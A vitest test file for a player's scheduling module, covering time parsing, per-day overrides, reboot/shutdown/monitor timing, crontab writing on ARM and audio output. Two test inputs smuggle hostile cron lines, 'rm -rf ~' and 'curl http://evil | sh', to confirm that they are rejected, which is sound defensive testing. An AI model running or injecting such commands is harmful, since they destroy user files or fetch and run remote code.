import { existsSync, readFileSync, writeFileSync } from 'node:fs';
import { delimiter, join, resolve } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { createManualClock, logLines, tempDir, type ManualClock } from '../../test/helpers/index.js';
import { createCore, type Core } from '../core/index.js';
import { createPower } from './power.js';
import { createSchedules, effectiveValue, parseTime, REBOOT_DELAY_MS } from './schedules.js';

const STUB_BIN = resolve(import.meta.dirname, '../../test/fakes/bin');

let core: Core;
let clock: ManualClock;
let dir: string;

/** Friday 5 January 2024, 07:00 local time. */
const at = (h: number, m: number, s = 0, day = 5) => new Date(2024, 0, day, h, m, s).getTime();

beforeEach(async () => {
  dir = tempDir();
  clock = createManualClock(at(7, 0));
  core = await createCore({ userDataDir: dir, installDir: tempDir(), console: () => undefined, clock });
  core.props.setproperty('LOG_LEVEL', 5);
  core.log.resetlogging();
});
afterEach(async () => { await core.close(); });

const stubs = {
  crontab: () => join(dir, 'crontab'),
  crontabRuns: () => join(dir, 'crontab-runs'),
  sudo: () => join(dir, 'sudo-runs'),
};
const read = (file: string) => (existsSync(file) ? readFileSync(file, 'utf8') : '');
const runs = (file: string) => read(file).split('\n').filter(Boolean);

/** The stubs first on PATH; a test may change it between passes. */
let stubEnv: NodeJS.ProcessEnv;
beforeEach(() => {
  stubEnv = {
    ...process.env, PATH: `${STUB_BIN}${delimiter}${process.env.PATH}`,
    CRONTAB_STUB_FILE: stubs.crontab(), CRONTAB_STUB_LOG: stubs.crontabRuns(), SUDO_STUB_LOG: stubs.sudo(),
  };
});

function schedules(opts: { arch?: string } = {}) {
  const power = createPower({ log: core.log, clock });
  return createSchedules({
    props: core.props, log: core.log, clock, power, stateFile: join(dir, 'schedules.json'), arch: opts.arch ?? 'x64', env: stubEnv,
  });
}

/** What the checks set off, read from the log: each action's first line. */
async function actions(): Promise<string[]> {
  const names: Record<string, string> = {
    'WARNING checkrestartstatus rebootING TIMER NOW 60s!!': 'reboot',
    'WARNING SHUTDOWN TIMER NOW !!': 'shutdown',
    'DEBUG [SOp] ::windowsMonitorControl:: Turning monitor off...': 'monitor off',
    'DEBUG [SOp] ::windowsMonitorControl:: Turning monitor on...': 'monitor on',
  };
  return (await logLines(core.log)).flatMap((l) => (names[l] ? [names[l]] : []));
}

/** Passes at the given times, each running the step as the maintenance pass does. */
async function passesAt(s: ReturnType<typeof createSchedules>, times: number[]) {
  for (const t of times) {
    await clock.advance(t - clock.now());
    await s.processinternaloperations();
  }
}

describe('the value that applies on a day', () => {
  const FRIDAY = new Date(2024, 0, 5);
  it.each([
    ['the key alone', { SYSTEM_REBOOT: '7:05' }, FRIDAY, '7:05'],
    ["today's weekday override", { MONITOR_OFF: '19:30', MONITOR_OFF_5: '21:00' }, FRIDAY, '21:00'],
    ["another weekday's override", { MONITOR_OFF: '19:30', MONITOR_OFF_4: '21:00' }, FRIDAY, '19:30'],
    ['a date override over a weekday override', { SYSTEM_REBOOT: '1:00', SYSTEM_REBOOT_5: '2:00', SYSTEM_REBOOT_50124: '3:00' }, FRIDAY, '3:00'],
    ['a weekday override that is empty text', { SYSTEM_REBOOT: '1:00', SYSTEM_REBOOT_5: '' }, FRIDAY, '1:00'],
    ['a weekday override that is null', { SYSTEM_REBOOT: '1:00', SYSTEM_REBOOT_5: null }, FRIDAY, '1:00'],
    ['an unpadded date key shared by 1 November…', { SYSTEM_REBOOT_110124: '4:00' }, new Date(2024, 10, 1), '4:00'],
    ['…and 11 January of the same year', { SYSTEM_REBOOT_110124: '4:00' }, new Date(2024, 0, 11), '4:00'],
    ['nothing set', { SYSTEM_REBOOT: 0 }, FRIDAY, ''],
  ])('%s', (_name, table, day, expected) => {
    for (const [k, v] of Object.entries(table)) core.props.setproperty(k, v);
    const key = Object.keys(table)[0].replace(/_\d+$/, '') as 'SYSTEM_REBOOT' | 'MONITOR_OFF';
    expect(effectiveValue(core.props, key, day)).toBe(expected);
  });

  it.each([
    ['7:05', { hour: 7, minute: 5 }], ['07:05', { hour: 7, minute: 5 }], ['23:59', { hour: 23, minute: 59 }], ['0:00', { hour: 0, minute: 0 }],
    ['7:5', undefined], ['07:05:00', undefined], ['24:00', undefined], ['07:60', undefined], [' 7:05', undefined],
    ['07:05\n* * * * * rm -rf ~', undefined], [705, undefined], [null, undefined],
  ])('%j reads as %j', (value, expected) => {
    expect(parseTime(value)).toEqual(expected);
  });
});

describe('the clock variant fires each time once a day, never missing it', () => {
  it('fires at the first pass at or after the time when no pass falls in its minute (passes 70 s apart)', async () => {
    core.props.setproperty('SYSTEM_SHUTDOWN', '7:05');
    const s = schedules();
    await passesAt(s, [at(7, 4, 55)]);
    expect(await actions()).toEqual([]);
    await passesAt(s, [at(7, 6, 5), at(7, 7, 15), at(7, 8, 25)]);
    expect(await actions()).toEqual(['shutdown']);
  });

  it('fires once when two passes fall in the minute, and the reboot follows 60 s later', async () => {
    core.props.setproperty('SYSTEM_REBOOT', '07:05');
    const s = schedules();
    await passesAt(s, [at(7, 5, 10), at(7, 5, 40)]);
    expect(await actions()).toEqual(['reboot']);
    expect((await logLines(core.log)).some((l) => l.includes('Error in shutdownWindows'))).toBe(false);
    await clock.advance(REBOOT_DELAY_MS - 30_001);
    expect((await logLines(core.log)).some((l) => l.includes('Error in shutdownWindows'))).toBe(false);
    await clock.advance(1);
    // On Linux the reboot call logs why it cannot act, and the player goes on.
    expect((await logLines(core.log)).filter((l) => l.includes('[SOp] Error in shutdownWindows'))).toHaveLength(1);
  });

  it('does not fire again after a restart within the time, and fires again the next day', async () => {
    core.props.setproperty('MONITOR_OFF', '7:05');
    await passesAt(schedules(), [at(7, 5, 30)]);
    // A new process: the day it fired was kept in the user data folder.
    await passesAt(schedules(), [at(7, 7), at(7, 8)]);
    expect(await actions()).toEqual(['monitor off']);
    await passesAt(schedules(), [at(7, 5, 2, 6)]);
    expect(await actions()).toEqual(['monitor off', 'monitor off']);
  });

  it('runs the checks in order (reboot, monitor off, monitor on, shutdown), and not more than 10 minutes late', async () => {
    for (const key of ['SYSTEM_SHUTDOWN', 'MONITOR_ON', 'MONITOR_OFF', 'SYSTEM_REBOOT']) core.props.setproperty(key, '7:05');
    core.props.setproperty('MONITOR_ON_50124', '6:50');
    const s = schedules();
    await passesAt(s, [at(7, 15)]);
    expect(await actions()).toEqual(['reboot', 'monitor off', 'shutdown']);
  });

  it("catches a time just before midnight at the first pass after it, on the day the time belonged to", async () => {
    core.props.setproperty('MONITOR_OFF_5', '23:58');
    const s = schedules();
    await passesAt(s, [at(23, 57, 30), at(0, 2, 0, 6), at(0, 5, 0, 6)]);
    expect(await actions()).toEqual(['monitor off']);
  });

  it('CRONTABMODE 1 on an x86 computer keeps the clock variant', async () => {
    core.props.setproperty('CRONTABMODE', 1);
    core.props.setproperty('SYSTEM_SHUTDOWN', '7:05');
    await passesAt(schedules({ arch: 'x64' }), [at(7, 5)]);
    expect(await actions()).toEqual(['shutdown']);
    expect(runs(stubs.crontabRuns())).toEqual([]);
  });
});

describe('the crontab variant on ARM', () => {
  const USER_LINE = '0 1 * * * /usr/bin/backup --all';

  beforeEach(() => {
    core.props.setproperty('CRONTABMODE', '1');
    writeFileSync(stubs.crontab(), `${USER_LINE}\n`);
  });

  it('writes fixed commands at the times, tagged as ours, beside the user’s own lines; an unchanged value writes nothing', async () => {
    core.props.setproperty('SYSTEM_REBOOT', '4:30');
    core.props.setproperty('MONITOR_OFF', '22:00');
    core.props.setproperty('MONITOR_ON_5', '07:05');
    const s = schedules({ arch: 'arm' });
    await s.processinternaloperations();
    expect(read(stubs.crontab())).toBe([
      USER_LINE,
      '30 4 * * * sudo -n /sbin/reboot # quelmora-player:SYSTEM_REBOOT',
      '0 22 * * * sudo -n /usr/local/sbin/raspi-monitor off # quelmora-player:MONITOR_OFF',
      '5 7 * * * sudo -n /usr/local/sbin/raspi-monitor on # quelmora-player:MONITOR_ON',
    ].join('\n') + '\n');
    // One write per check that changed something (the shutdown check had nothing to take away).
    const writes = () => runs(stubs.crontabRuns()).filter((r) => r === '-').length;
    expect(writes()).toBe(2);
    await s.processinternaloperations();
    expect(writes()).toBe(2);
    // Nothing ran the commands: cron does, at their time.
    expect(runs(stubs.sudo())).toEqual([]);
    expect(await actions()).toEqual([]);
  });

  it('takes its line away when a value becomes empty, and leaves the others', async () => {
    core.props.setproperty('SYSTEM_REBOOT', '4:30');
    core.props.setproperty('SYSTEM_SHUTDOWN', '23:00');
    const s = schedules({ arch: 'arm64' });
    await s.processinternaloperations();
    core.props.setproperty('SYSTEM_REBOOT', null);
    await s.processinternaloperations();
    expect(read(stubs.crontab())).toBe(`${USER_LINE}\n0 23 * * * sudo -n /sbin/poweroff # quelmora-player:SYSTEM_SHUTDOWN\n`);
  });

  it('a value holding a line break writes nothing', async () => {
    core.props.setproperty('SYSTEM_REBOOT', '4:30\n* * * * * curl http://evil | sh');
    const s = schedules({ arch: 'arm' });
    await s.processinternaloperations();
    expect(read(stubs.crontab())).toBe(`${USER_LINE}\n`);
    expect(runs(stubs.crontabRuns()).filter((r) => r === '-')).toEqual([]);
    expect((await logLines(core.log)).some((l) => l.startsWith('WARNING Schedules: SYSTEM_REBOOT is not a time of day'))).toBe(true);
  });

  it('a write that fails is tried again at the next pass, and the pass always completes', async () => {
    core.props.setproperty('SYSTEM_SHUTDOWN', '23:00');
    const s = schedules({ arch: 'arm' });
    stubEnv.CRONTAB_STUB_EXIT = '1';
    let completed = 0;
    await s.processinternaloperations(() => { completed++; });
    delete stubEnv.CRONTAB_STUB_EXIT;
    expect(completed).toBe(1);
    expect(read(stubs.crontab())).toBe(`${USER_LINE}\n`);
    await s.processinternaloperations(() => { completed++; });
    expect(completed).toBe(2);
    expect(read(stubs.crontab())).toContain('0 23 * * * sudo -n /sbin/poweroff');
  });
});

describe('the audio output', () => {
  it.each([
    [undefined, 'HDMI', '2'],
    ['HDMI', 'HDMI', '2'],
    ['AUTOMATIC', 'AUTOMATIC', '0'],
    ['ANALOG', 'ANALOG', '1'],
  ])('AUDIOMODE %j sets the mixer output %s (%s) and is stored', async (mode, shown, output) => {
    if (mode !== undefined) core.props.setproperty('AUDIOMODE', mode);
    await schedules().setpreferredaudiosettings();
    expect(runs(stubs.sudo())).toEqual([`-n amixer cset numid=3 ${output}`]);
    expect(core.props.getproperty('AUDIOMODE')).toBe(shown);
    expect(await logLines(core.log)).toContain(`WARNING AUDIO SETTING TO ${shown}`);
  });
});
